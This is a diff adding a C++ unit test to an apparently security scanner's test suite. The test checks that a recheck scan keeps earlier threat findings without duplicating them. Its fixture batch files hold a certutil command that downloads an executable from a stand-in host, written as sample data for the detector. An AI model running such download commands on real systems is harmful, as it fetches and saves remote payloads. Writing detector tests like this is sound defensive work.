@@ -127,6 +127,24 @@ TEST_F(ScanRun, ClosesEarlierFindingsOnlyAfterAFullLook) {
   EXPECT_THAT(store_->get_scan_history(10).value(), SizeIs(0));
 }
 
+TEST_F(ScanRun, ARecheckFindsNothingNewInTheSameFiles) {
+  write("one.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  write("two.bat", "certutil -urlcache -split -f http://x.invalid/b b.exe\r\n");
+  scan("custom");
+  const auto found = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
+  ASSERT_THAT(found, SizeIs(2));
+  scan("recheck");
+  const auto again = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
+  ASSERT_THAT(again, SizeIs(2));
+  for (const auto& before : found) {
+    const auto same = std::ranges::find(again, before.id, &db::ThreatLogEntry::id);
+    ASSERT_NE(same, again.end());
+    EXPECT_EQ(same->detected_at, before.detected_at);
+    EXPECT_EQ(same->source, "scan:custom");
+    EXPECT_TRUE(now().reviewable_ids.contains(before.id));
+  }
+}
+
 TEST_F(ScanRun, ClosesEarlierFindingsThatAreExcludedOrTrustedByNow) {
   const std::string content = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
   write("one.bat", content);
